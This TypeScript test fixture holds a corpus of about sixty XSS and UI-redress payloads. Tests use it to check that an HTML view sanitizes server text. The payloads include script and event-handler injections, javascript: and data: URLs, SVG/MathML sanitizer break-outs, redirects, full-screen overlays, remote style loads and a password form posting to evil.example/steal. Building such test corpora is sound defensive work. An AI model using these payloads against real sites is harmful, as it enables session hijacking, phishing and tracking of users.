/**
 * Known ways to run script, leave the page or draw over the app from a text that a server sends.
 * Shared by the unit tests (through `HtmlView`), the fake server's hostile mode (`POST
 * /__hostile_text`, which puts them into every text it sends) and the end-to-end checks.
 *
 * Every payload that runs script sets `window.__xss` (or calls `alert`), and every one that draws
 * paints in pure magenta (`XSS_PAINT`), so a test can look for both without knowing which got
 * through. "Outside" hosts are `evil.example`, which no test lets a request reach.
 */
export interface XssPayload {
  /** What the payload tries, for test names. */
  name: string;
  text: string;
}

/** Set by every payload that gets to run script. */
export const XSS_FLAG = '__xss';
/** The colour every drawing payload paints with, as red, green and blue. */
export const XSS_PAINT = [255, 0, 255] as const;
/** Where the payloads try to send a reader or load from. */
export const XSS_HOST = 'evil.example';

const MAGENTA = '#ff00ff';
/** A box over the whole screen, on top of everything. */
const COVER = `position:fixed;inset:0;width:100vw;height:100vh;z-index:2147483647;background:${MAGENTA}`;
const run = (n: number) => `window.${XSS_FLAG}=${n}`;

const payloads: [name: string, text: string][] = [
  // Script elements and event handlers.
  ['a script element', `<script>${run(1)}</script>`],
  ['an image error handler', `<img src=x onerror="${run(2)}">`],
  ['an SVG load handler', `<svg onload="${run(3)}"></svg>`],
  ['a body load handler', `<body onload="${run(4)}">`],
  ['a toggle handler', `<details open ontoggle="${run(5)}"><summary>展开</summary></details>`],
  ['a focus handler', `<input autofocus onfocus="${run(6)}">`],
  ['a media error handler', `<video><source onerror="${run(7)}"></video>`],
  [
    'an animation handler',
    `<style>@keyframes x{}</style><p style="animation:x" onanimationstart="${run(8)}">动画</p>`,
  ],
  ['a hover handler', `<div onmouseover="${run(9)}" style="${COVER}">悬停</div>`],
  ['an attribute break-out', `"><script>${run(10)}</script>`],
  ['a textarea break-out', `</textarea><script>${run(11)}</script>`],
  ['a title break-out', `</title><img src=x onerror="${run(12)}">`],
  ['a split script tag', `<scr<script>ipt>${run(13)}</scr</script>ipt>`],
  ['an entity-encoded handler', `<img src=x onerror="&#119;indow.${XSS_FLAG}&#61;14">`],
  ['a comment break-out', `<!--><img src=x onerror="${run(15)}">-->`],
  [
    'a noscript break-out',
    `<noscript><p title="</noscript><img src=x onerror=${run(16)}>"></p></noscript>`,
  ],
  [
    'a template script',
    `<template><script>${run(17)}</script><img src=x onerror="${run(17)}"></template>`,
  ],
  ['an alert', `<img src=x onerror="alert(document.domain)">`],

  // javascript: and data: addresses.
  ['a javascript: link', `<a href="javascript:${run(20)}" style="${COVER}">点我领取</a>`],
  ['a mixed-case javascript: link', `<a href="JaVaScRiPt:${run(21)}">点我</a>`],
  ['an entity-encoded javascript: link', `<a href="jav&#x09;ascript&colon;${run(22)}">点我</a>`],
  ['a data: HTML link', `<a href="data:text/html,<script>${run(23)}</script>">点我</a>`],
  ['a javascript: frame', `<iframe src="javascript:parent.${XSS_FLAG}=24"></iframe>`],
  ['a frame document', `<iframe srcdoc="<script>parent.${XSS_FLAG}=25</script>"></iframe>`],
  [
    'a data: frame',
    `<iframe src="data:text/html,<script>alert(1)</script>" style="${COVER}"></iframe>`,
  ],
  ['a javascript: object', `<object data="javascript:${run(27)}"></object>`],
  ['a javascript: embed', `<embed src="javascript:${run(28)}">`],
  ['a javascript: picture', `<img src="javascript:${run(29)}">`],
  [
    'a link that leaves the app',
    `<a href="https://${XSS_HOST}/" target="_top" style="${COVER}">官方通知</a>`,
  ],
  [
    'an image map',
    `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="300" height="300"><map name="m"><area shape="rect" coords="0,0,300,300" href="javascript:${run(31)}"></map>`,
  ],

  // SVG and MathML namespaces.
  ['an SVG script', `<svg><script>${run(40)}</script></svg>`],
  [
    'an SVG javascript: link',
    `<svg width="300" height="60"><a xlink:href="javascript:${run(41)}"><rect width="300" height="60" fill="${MAGENTA}"></rect></a></svg>`,
  ],
  [
    'an SVG animated address',
    `<svg><a><animate attributeName="href" values="javascript:${run(42)}"></animate><text x="10" y="20">点我</text></a></svg>`,
  ],
  ['an SVG set handler', `<svg><set attributeName="onmouseover" to="${run(43)}"></set></svg>`],
  [
    'an SVG foreign object',
    `<svg><foreignObject width="100" height="100"><img src=x onerror="${run(44)}"></foreignObject></svg>`,
  ],
  [
    'an SVG use of a data: document',
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${run(45)}'/></svg>#x"></use></svg>`,
  ],
  [
    'an SVG style break-out',
    `<svg></p><style><a id="</style><img src=1 onerror=${run(46)}>"></style></svg>`,
  ],
  [
    'a MathML style break-out',
    `<math><mtext><table><mglyph><style><img src=x onerror="${run(47)}"></style></mglyph></table></mtext></math>`,
  ],
  [
    'a MathML form break-out',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${run(48)}">`,
  ],
  [
    'a MathML javascript: action',
    `<math><maction actiontype="statusline" xlink:href="javascript:${run(49)}">点我</maction></math>`,
  ],

  // Pages that move the reader elsewhere.
  ['a base address', `<base href="https://${XSS_HOST}/"><img src="x.png">`],
  ['a refresh to another host', `<meta http-equiv="refresh" content="0;url=https://${XSS_HOST}/">`],
  ['a refresh to javascript:', `<meta http-equiv="refresh" content="0;url=javascript:${run(52)}">`],
  ['a style sheet from another host', `<link rel="stylesheet" href="http://${XSS_HOST}/x.css">`],

  // Forms.
  [
    'a password form',
    `<form action="https://${XSS_HOST}/steal" method="post"><input name="password" placeholder="请重新输入密码"><button>登录</button></form>`,
  ],
  [
    'a javascript: form action',
    `<form action="javascript:${run(61)}"><button style="${COVER}">提交</button></form>`,
  ],
  [
    'a javascript: button action',
    `<button formaction="javascript:${run(62)}" style="${COVER}">确定</button>`,
  ],

  // Styles that leave their box or load from elsewhere.
  ['a cover over the app', `<div style="${COVER}">系统通知：账号异常</div>`],
  [
    'a box moved out by margins',
    `<div style="margin:-2000px 0 0 -2000px;width:5000px;height:5000px;background:${MAGENTA}"></div>`,
  ],
  [
    'a box moved out by a transform',
    `<div style="transform:translate(-50vw,-50vh) scale(20);width:50px;height:50px;background:${MAGENTA}"></div>`,
  ],
  ['a shadow over everything', `<p style="box-shadow:0 0 0 9999px ${MAGENTA}">阴影</p>`],
  ['an outline over everything', `<p style="outline:9999px solid ${MAGENTA}">轮廓</p>`],
  [
    'a sheet that covers the page',
    `<style>:host,html,body,*{position:fixed!important;inset:0!important;z-index:2147483647!important;background:${MAGENTA}!important}</style><p>全屏</p>`,
  ],
  [
    'a sheet that styles its host',
    `<style>:host{position:fixed;inset:0;z-index:2147483647;background:${MAGENTA}} :host-context(body){outline:9999px solid ${MAGENTA}}</style>`,
  ],
  ['a pseudo-element cover', `<style>p::after{content:"";${COVER}}</style><p>伪元素</p>`],
  [
    'a background from another host',
    `<p style="background:url(http://${XSS_HOST}/bg.png)">背景</p>`,
  ],
  [
    'a sheet that imports',
    `<style>@import url("http://${XSS_HOST}/x.css"); @import 'https://${XSS_HOST}/y.css';</style>`,
  ],
  [
    'a font from another host',
    `<style>@font-face{font-family:x;src:url(http://${XSS_HOST}/f.woff)} p{font-family:x}</style><p>字体</p>`,
  ],
  ['a tracking picture', `<img src="http://${XSS_HOST}/pixel.png" width="1" height="1">`],
  ['a protocol-relative picture', `<img src="//${XSS_HOST}/pixel.png">`],
  [
    'an image-set from another host',
    `<div style="width:10px;height:10px;background-image:image-set('http://${XSS_HOST}/a.png' 1x)"></div>`,
  ],
  [
    'an escaped url()',
    `<div style="width:10px;height:10px;background:u\\72l(http://${XSS_HOST}/e.png)"></div>`,
  ],
  [
    'an SVG picture from another host',
    `<svg><image href="http://${XSS_HOST}/s.png" width="10" height="10"></image></svg>`,
  ],
  ['a cursor from another host', `<p style="cursor:url(http://${XSS_HOST}/c.cur),auto">指针</p>`],
];

export const XSS_CORPUS: readonly XssPayload[] = payloads.map(([name, text]) => ({ name, text }));

/** Every payload in one text, one per line: what a hostile server puts into each of its texts. */
export const XSS_CORPUS_TEXT = XSS_CORPUS.map((payload) => payload.text).join('\n');
